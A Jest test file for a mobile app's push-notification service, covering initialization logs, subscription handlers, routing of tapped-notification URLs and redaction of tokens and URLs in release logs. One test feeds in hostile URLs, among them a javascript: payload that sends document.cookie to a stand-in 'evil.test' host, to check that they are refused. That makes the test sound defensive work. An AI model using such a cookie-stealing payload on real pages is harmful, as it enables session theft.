/** @jest-environment node */
import { ControllerRegistry } from '../kit/ControllerRegistry';
import { IncomingUrlRoute, type WebViewHost } from '../links/IncomingUrlRoute';
import { FakeConnectivity } from '../platform/connectivity/fake';
import { RecordingDevLog } from '../platform/devLog/fake';
import { FakePushClient, pushNotification } from '../platform/push/fake';
import type { PushSubscription, PushSubscriptionChange } from '../platform/push/types';
import { FakeSystemUi } from '../platform/systemUi/fake';
import { FakeWebViewHandle } from '../platform/webView/fake';
import { logRedactionFor, type LogRedaction } from '../site/logRedaction';
import { SiteOrigins } from '../site/SiteOrigins';
import { startUp } from '../startUp';
import { WebViewController } from '../viewer/WebViewController';

import { LOG_RULE_LINE, NotificationService } from './NotificationService';

const SITE = 'https://members.example.com';
const APP_ID = '3f2504e0-4f89-41d3-9a0c-0305e82c3301';

/** The site controller, with the web view screen's part played by the test. */
function siteController() {
  const controller = new WebViewController(new FakeConnectivity(), {
    isLoggedIn: () => false,
    setLoggedIn: async () => undefined,
  });
  /** Every web view created so far, oldest first. */
  const handles: FakeWebViewHandle[] = [];
  return {
    controller,
    handles,
    /** A web view screen creates its web view, opening `startUrl`, and shows that page. */
    createWebView(startUrl = SITE, { showPage = true } = {}): FakeWebViewHandle {
      // The handle is attached before the page is reported finished, because that report is what
      // releases a kept URL, and the load goes to the controller's current handle. With `showPage`
      // false the first page counts as still loading.
      const handle = new FakeWebViewHandle(startUrl);
      handles.push(handle);
      controller.webViewController = handle;
      if (showPage) controller.pageFinished();
      return handle;
    },
    /** The offline page replaces the site: the web view goes, its handle stays, inert. */
    goOffline(): void {
      // The controller keeps its reference to the detached handle, so code that only checks
      // whether a handle is set would still find one. The optional call covers going offline
      // before any web view was created.
      controller.isConnected.value = false;
      handles.at(-1)?.detach();
    },
    goOnline(): void {
      // Only the connection flag changes. The test creates the next web view itself, so it can
      // also act in the gap between the two.
      controller.isConnected.value = true;
    },
  };
}

/**
 * Passing `find` replaces the default look-up, and `site.lookups` then stays at 0. When no
 * redaction is given, its key is left out of both configurations rather than passed as undefined.
 */
function setUp(find?: () => WebViewHost, logRedaction?: LogRedaction, loginPath = '/login') {
  const client = new FakePushClient();
  const devLog = new RecordingDevLog();
  // The spread makes a new object with its own counter, while `controller` and `handles` remain
  // the same instances the helper functions work on.
  const site = { ...siteController(), lookups: 0 };
  const route = new IncomingUrlRoute({
    devLog,
    isSiteUrl: (url) => url.startsWith(`${SITE}/`),
    findWebViewController:
      find ??
      (() => {
        site.lookups += 1;
        return site.controller;
      }),
    ...(logRedaction ? { logRedaction } : {}),
  });
  NotificationService.configure({
    client,
    devLog,
    settings: { siteBaseUrl: SITE, pushAppId: APP_ID, loginPath },
    route,
    ...(logRedaction ? { logRedaction } : {}),
  });
  // `lines` is the recorder's own array, not a snapshot, so it grows as the test goes on.
  return { client, devLog, site, lines: devLog.lines };
}

/**
 * Listed in the order of registration, since the tests compare it with the last three recorded
 * calls.
 */
const HANDLERS = [
  'addSubscriptionObserver',
  'addForegroundWillDisplayListener',
  'addClickListener',
];

describe('NotificationService.initialize', () => {
  // In the first row `optedIn` is null, which the status reports as false. A missing id or token
  // gets a text of its own instead.
  it.each<[string, PushSubscription, string[]]>([
    [
      'a first start (nothing available yet)',
      { id: null, token: null, optedIn: null },
      [
        '  • Player ID: not available yet',
        '  • Push Token: not available yet',
        '  • Subscribed: false',
      ],
    ],
    [
      'a subscription with id, token and opted-in',
      { id: 'sub-7', token: 'tok-9', optedIn: true },
      ['  • Player ID: sub-7', '  • Push Token: tok-9', '  • Subscribed: true'],
    ],
  ])('logs every step in order for %s', async (_case, subscription, statusLines) => {
    const { client, lines } = setUp();
    client.subscription = subscription;
    await NotificationService.initialize();
    expect(lines).toEqual([
      '[Velmora] OneSignal initializing...',
      '[Velmora] OneSignal SDK initialized successfully',
      '[Velmora] Notification permission requested → granted: true',
      '[Velmora] Initial Subscription Status:',
      ...statusLines,
      '[Velmora] OneSignal setup completed successfully',
    ]);
    expect(client.appId).toBe(APP_ID);
    expect(client.fallbackToSettings).toBe(true);
    // The order matters here: permission is asked before the subscription is read, and the
    // handlers come last.
    expect(client.calls).toEqual([
      'initialize',
      'requestPermission',
      'getSubscription',
      ...HANDLERS,
    ]);
  });

  it('completes with all three handlers when permission is denied', async () => {
    const { client, lines } = setUp();
    // A refusal is a normal answer and not an error, so set-up carries on to the end.
    client.permission = false;
    await NotificationService.initialize();
    expect(lines[2]).toBe('[Velmora] Notification permission requested → granted: false');
    expect(lines.at(-1)).toBe('[Velmora] OneSignal setup completed successfully');
    expect(client.calls.slice(-3)).toEqual(HANDLERS);
  });

  it('waits for the answer to the permission request before going on', async () => {
    const { client, lines } = setUp();
    // The fake leaves the request pending until `answerPermission` is called, like a system dialog
    // the user has not answered yet.
    client.holdPermission = true;
    let done = false;
    const initializing = NotificationService.initialize().then(() => (done = true));
    // A timer turn lets all queued promise work run first. If `done` is still false afterwards,
    // initialization is really waiting for the answer.
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(done).toBe(false);
    expect(lines).toHaveLength(2);
    expect(client.calls).toEqual(['initialize', 'requestPermission']);
    client.answerPermission();
    await initializing;
    expect(client.calls.slice(-3)).toEqual(HANDLERS);
  });

  // Both rows use the same error message so that the checks on the failure lines can be shared.
  // They differ in how far set-up got: two lines are logged before a failed request, one before a
  // failed set-up.
  it.each<[string, (client: FakePushClient) => void, string[]]>([
    [
      'the permission request fails',
      (client) => (client.permission = new Error('no activity')),
      ['[Velmora] OneSignal initializing...', '[Velmora] OneSignal SDK initialized successfully'],
    ],
    [
      "the client's set-up throws",
      (client) => (client.initializeError = new Error('no activity')),
      ['[Velmora] OneSignal initializing...'],
    ],
  ])('logs the two failure lines and registers nothing when %s', async (_case, breakIt, before) => {
    const { client, lines } = setUp();
    breakIt(client);
    // A failure ends in the log and the promise still resolves, so a caller awaiting it needs no
    // error handling.
    await expect(NotificationService.initialize()).resolves.toBeUndefined();
    // The last two lines are the failure report, and the rest must be the steps completed before
    // it.
    expect(lines.slice(0, -2)).toEqual(before);
    expect(lines.at(-2)).toBe('[Velmora] OneSignal initialization FAILED: Error: no activity');
    // The pattern asks for a line break and an "at" after the message, so the message alone would
    // not pass as a stack trace.
    expect(lines.at(-1)).toMatch(/^\[Velmora\] Stack trace: Error: no activity\n\s+at /);
    expect(client.calls.filter((call) => HANDLERS.includes(call))).toEqual([]);
  });

  it('registers all three handlers when the subscription cannot be read, and logs why', async () => {
    const { client, lines } = setUp();
    // Unlike a failed permission request, a failed status read does not stop set-up. Taps and
    // subscription changes can still be handled without the initial status.
    client.subscription = new Error('SDK not ready');
    await expect(NotificationService.initialize()).resolves.toBeUndefined();
    // Skips the two initialization lines and the permission answer, which are the same as in a
    // normal start.
    expect(lines.slice(3)).toEqual([
      '[Velmora] Initial Subscription Status:',
      '[Velmora] Subscription status could not be read: Error: SDK not ready',
      '[Velmora] OneSignal setup completed successfully',
    ]);
    expect(client.calls.slice(-3)).toEqual(HANDLERS);
  });

  it("lets start-up reach the first screen when the client's set-up throws", async () => {
    const { client } = setUp();
    client.initializeError = new Error('native module missing');
    const events: string[] = [];
    // The controller schedules its ready hook for the next frame; nothing here needs it to run.
    jest.useFakeTimers();
    // Runs the real start-up sequence with the failing push client. The root is attached after
    // notifications have been tried, so an error escaping `initialize` would keep the first screen
    // from appearing.
    await startUp({
      initStorage: async () => undefined,
      createController: () =>
        new WebViewController(new FakeConnectivity(), {
          isLoggedIn: () => false,
          setLoggedIn: async () => undefined,
        }),
      registry: new ControllerRegistry(),
      initNotifications: () => NotificationService.initialize(),
      systemUi: new FakeSystemUi(),
      attachRoot: () => events.push('root'),
    });
    // Real timers are put back because other tests in this file may wait on them.
    jest.useRealTimers();
    expect(events).toEqual(['root']);
  });
});

describe('NotificationService handlers', () => {
  async function initialized() {
    const context = setUp();
    await NotificationService.initialize();
    // Emptying the array in place keeps it the one the recorder writes to. The tests that follow
    // then see only the lines logged after set-up.
    context.lines.length = 0;
    return context;
  }

  // A missing id or token is printed as "null" here, unlike the "not available yet" of the initial
  // status.
  it.each<[string, PushSubscriptionChange, string, string, string]>([
    ['with id and token', { id: 'sub-7', token: 'tok-9', optedIn: true }, 'true', 'sub-7', 'tok-9'],
    ['without id and token', { id: null, token: null, optedIn: false }, 'false', 'null', 'null'],
  ])('logs a subscription change %s in six lines', async (_case, change, optedIn, id, token) => {
    const { client, lines } = await initialized();
    client.changeSubscription(change);
    expect(lines).toEqual([
      LOG_RULE_LINE,
      '[Velmora] Push Subscription CHANGED:',
      `  • optedIn: ${optedIn}`,
      `  • id: ${id}`,
      `  • token: ${token}`,
      LOG_RULE_LINE,
    ]);
    // The comparison above uses the constant on both sides, so its actual text is pinned
    // separately.
    expect(LOG_RULE_LINE).toBe('━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━');
  });

  it.each([
    [{ title: 'Bonus', body: 'Your reward is ready' }, 'Bonus | Your reward is ready'],
    [{}, 'No title | No body'],
  ])('logs a foreground notification and displays it (%j)', async (fields, text) => {
    const { client, lines } = await initialized();
    client.receiveInForeground(pushNotification({ notificationId: 'n-5', ...fields }));
    expect(lines).toEqual([`[Velmora] Foreground notification → ${text}`]);
    // The fake lists what the handler asked it to display, so this shows that the notification is
    // passed on and not just logged.
    expect(client.displayed).toEqual(['n-5']);
  });
});

describe('NotificationService tapped notifications', () => {
  async function initialized(find?: () => WebViewHost) {
    const context = setUp(find);
    await NotificationService.initialize();
    context.lines.length = 0;
    // Both arguments are optional, so a bare `tap()` stands for a notification that carries no URL
    // and leads to the login page.
    const tap = (additionalData?: { [key: string]: unknown }, launchUrl?: string) =>
      context.client.tap(pushNotification({ additionalData, launchUrl }));
    return { ...context, tap };
  }

  it.each<[string, { [key: string]: unknown } | undefined, string | undefined, string]>([
    ['the "url" value', { url: `${SITE}/promo` }, `${SITE}/elsewhere`, `${SITE}/promo`],
    ['the fallback when data is absent', undefined, undefined, `${SITE}/login`],
    [
      'the launch URL field of a dashboard notification',
      undefined,
      `${SITE}/events/4`,
      `${SITE}/events/4`,
    ],
    [
      'another origin (notifications are not held to the site)',
      { url: 'https://x.test/' },
      undefined,
      'https://x.test/',
    ],
  ])('loads %s into the live web view', async (_case, data, launchUrl, url) => {
    const { site, lines, tap } = await initialized();
    const handle = site.createWebView();
    tap(data, launchUrl);
    expect(lines).toEqual([
      '[Velmora] Notification clicked',
      `[Velmora] Opening URL from notification: ${url}`,
    ]);
    expect(handle.calls).toEqual([{ op: 'loadUrl', url }]);
  });

  it("falls back to the site's own login page when the build names one", async () => {
    // Calls `setUp` directly, since the `initialized` helper above always uses the default login
    // path. The path is joined to the site's base URL with its query intact.
    const { site, client } = setUp(undefined, undefined, '/users/sign_in?from=push');
    await NotificationService.initialize();
    const handle = site.createWebView();
    client.tap(pushNotification({}));
    expect(handle.calls).toEqual([{ op: 'loadUrl', url: `${SITE}/users/sign_in?from=push` }]);
  });

  it('logs and drops a URL that is not a web URL, and keeps nothing for later', async () => {
    const { site, lines, tap } = await initialized();
    tap({ url: 'javascript:fetch("//evil.test?c="+document.cookie)' });
    site.createWebView();
    tap({ deep_link: 'intent://pay#Intent;end' });
    // Scheme-less, yet it names another host.
    tap({ link: '//evil.example/login' });
    // No web address at all: a number, an empty text, a path.
    tap({ url: 42 });
    tap({ url: '' });
    tap({ url: '/account' });
    expect(lines.filter((line) => line.includes('not loaded'))).toEqual([
      '[Velmora] URL not loaded: only http and https are opened, not javascript:',
      '[Velmora] URL not loaded: only http and https are opened, not intent:',
      '[Velmora] URL not loaded: a URL without a scheme may not name a host (//)',
      ...Array(3).fill('[Velmora] URL not loaded: only absolute http and https URLs are opened'),
    ]);
    expect(site.handles.map((handle) => handle.calls)).toEqual([[]]);
  });

  it('keeps a tap that arrives before any web view and loads it once, on top of the first page', async () => {
    const { site, lines, tap } = await initialized();
    tap({ url: `${SITE}/old` });
    // There is room for one kept URL. The newer tap takes its place, and the log names the one
    // that was dropped.
    tap({ url: `${SITE}/news` });
    expect(lines).toEqual([
      '[Velmora] Notification clicked',
      `[Velmora] Opening URL from notification: ${SITE}/old`,
      '[Velmora] No web view to load it yet → kept for the next one',
      '[Velmora] Notification clicked',
      `[Velmora] Opening URL from notification: ${SITE}/news`,
      '[Velmora] No web view to load it yet → kept for the next one',
      `  • replaces the kept URL: ${SITE}/old`,
    ]);
    // Not while the web view's own first page loads: that page would be lost from its history.
    const first = site.createWebView(`${SITE}/register`, { showPage: false });
    // A web view exists now, but its first page has not finished, so the tap is still kept and
    // replaces the news URL in turn.
    tap({ url: `${SITE}/latest` });
    expect(lines.slice(-2)).toEqual([
      '[Velmora] No web view to load it yet → kept for the next one',
      `  • replaces the kept URL: ${SITE}/news`,
    ]);
    // The report takes the kept URL and logs it at once, while the load itself is put off to a
    // microtask. That is why the handle shows no calls until the await below.
    site.controller.pageFinished();
    expect(lines.at(-1)).toBe(`[Velmora] Opening kept URL from notification: ${SITE}/latest`);
    // Asked for after the load-stop report returns.
    expect(first.calls).toEqual([]);
    await Promise.resolve();
    expect(first.calls).toEqual([{ op: 'loadUrl', url: `${SITE}/latest` }]);
    // A further load stop must not open the URL again, and neither must a new web view after a
    // spell offline. Keeping a URL is good for one load.
    site.controller.pageFinished();
    site.goOffline();
    site.goOnline();
    const second = site.createWebView(`${SITE}/register`);
    await Promise.resolve();
    expect(second.calls).toEqual([]);
  });

  it('keeps a tap that arrives while the offline page is shown for the web view that follows', async () => {
    const { site, tap } = await initialized();
    const before = site.createWebView();
    site.goOffline();
    // The controller still refers to the old handle at this point, but the URL must wait for the
    // next web view, as the detached one can no longer show it.
    tap({ link: `${SITE}/messages` });
    site.goOnline();
    const after = site.createWebView();
    await Promise.resolve();
    expect(before.calls).toEqual([]);
    // The replacement already starts with its own page. The kept URL is loaded after that page
    // finishes, so it is the only recorded call.
    expect(after.calls).toEqual([{ op: 'loadUrl', url: `${SITE}/messages` }]);
  });

  it('keeps a tap that arrives between a web view going and the next one, while online', async () => {
    const { site, tap } = await initialized();
    const dead = site.createWebView();
    // The renderer died (or the site just came back): connected, but no live web view yet.
    dead.detach();
    tap({ url: `${SITE}/offers` });
    const next = site.createWebView();
    await Promise.resolve();
    expect(dead.calls).toEqual([]);
    expect(next.calls).toEqual([{ op: 'loadUrl', url: `${SITE}/offers` }]);
  });

  it('looks the controller up at the first tap only', async () => {
    const { site, tap } = await initialized();
    expect(site.lookups).toBe(0);
    // Neither tap has a web view to load into, yet the controller found by the first is reused by
    // the second. Initialization does not look it up at all, as the 0 above shows.
    tap();
    tap();
    expect(site.lookups).toBe(1);
  });

  it('logs a load that throws', async () => {
    const { lines, site, tap } = await initialized();
    const handle = site.createWebView();
    // Replaces the method on this one handle with a version that throws synchronously. The error
    // must end as a log line and not escape from the tap.
    handle.loadUrl = () => {
      throw new Error('web view destroyed');
    };
    tap();
    expect(lines.at(-1)).toBe('[Velmora] Failed to load URL: Error: web view destroyed');
  });

  it('logs a failed controller look-up', async () => {
    // A real, empty registry supplies the error. It shares the log line used for a failed load,
    // because finding the controller is part of opening the URL.
    const { lines, tap } = await initialized(() =>
      new ControllerRegistry().find(WebViewController),
    );
    tap();
    expect(lines.at(-1)).toBe(
      '[Velmora] Failed to load URL: Error: WebViewController is not registered',
    );
  });
});

describe('NotificationService log lines in development and release builds', () => {
  // One run through everything that logs a token, an id or a URL.
  async function logOfARun(development: boolean): Promise<string[]> {
    // The same redaction goes to the route and the service, so the whole run follows one policy.
    // The `SiteOrigins` instance tells it which URLs belong to the site.
    const { client, site, lines } = setUp(
      undefined,
      logRedactionFor(development, new SiteOrigins(SITE, [])),
    );
    client.subscription = {
      id: 'c0ffee00-1234-4bcd-9abc-00000000beef',
      token: 'fcm:APA91b-xyz',
      optedIn: true,
    };
    await NotificationService.initialize();
    client.changeSubscription({ id: 'sub-12345', token: 'tok', optedIn: true });
    const tap = (url: string) => client.tap(pushNotification({ additionalData: { url } }));
    // Nothing can show a page yet, so this URL is kept and the next tap replaces it. That brings
    // out the "replaces the kept URL" line, which repeats an earlier URL and so has to be redacted
    // too.
    tap(`${SITE}/reset?code=s3cret#step2`);
    tap('https://user:pw@members.example.com/welcome?ref=mail');
    // Showing the page releases the second URL and produces the "Opening kept URL" line.
    site.createWebView();
    await Promise.resolve();
    // The body holds a line break followed by text that looks like one of the app's own log lines,
    // to check that it stays within a single line.
    client.receiveInForeground(
      pushNotification({ title: 'Hi Zoë', body: 'Your code: 4711\n[Velmora] Login detected' }),
    );
    // Keeps the lines that carry a token, an id, a URL or a notification text. Progress lines such
    // as "Notification clicked" match none of the patterns and drop out.
    return lines.filter((line) => /ID|Token|id:|token:|URL|Foreground/.test(line));
  }

  it('keeps every value as it is in a development build', async () => {
    // Values are unredacted here, yet the line break in the body still appears as a backslash and
    // an "n". Escaping therefore does not depend on the kind of build.
    expect(await logOfARun(true)).toEqual([
      '  • Player ID: c0ffee00-1234-4bcd-9abc-00000000beef',
      '  • Push Token: fcm:APA91b-xyz',
      '  • id: sub-12345',
      '  • token: tok',
      `[Velmora] Opening URL from notification: ${SITE}/reset?code=s3cret#step2`,
      '[Velmora] Opening URL from notification: https://user:pw@members.example.com/welcome?ref=mail',
      `  • replaces the kept URL: ${SITE}/reset?code=s3cret#step2`,
      '[Velmora] Opening kept URL from notification: https://user:pw@members.example.com/welcome?ref=mail',
      '[Velmora] Foreground notification → Hi Zoë | Your code: 4711\\n[Velmora] Login detected',
    ]);
  });

  it("shows the last four characters of tokens and ids, the site's URLs to their path, and only the length of texts, in a release build", async () => {
    // For example, "sub-12345" becomes "…2345", while the three characters of "tok" are too few to
    // shorten and stay whole. URLs lose the user and password, the query and the fragment. The
    // body counts 40 characters: 15 before the line break, 1 for the break and 24 after it.
    expect(await logOfARun(false)).toEqual([
      '  • Player ID: …beef',
      '  • Push Token: …-xyz',
      '  • id: …2345',
      '  • token: tok',
      `[Velmora] Opening URL from notification: ${SITE}/reset`,
      `[Velmora] Opening URL from notification: ${SITE}/welcome`,
      `  • replaces the kept URL: ${SITE}/reset`,
      `[Velmora] Opening kept URL from notification: ${SITE}/welcome`,
      '[Velmora] Foreground notification → (6 characters) | (40 characters)',
    ]);
  });
});
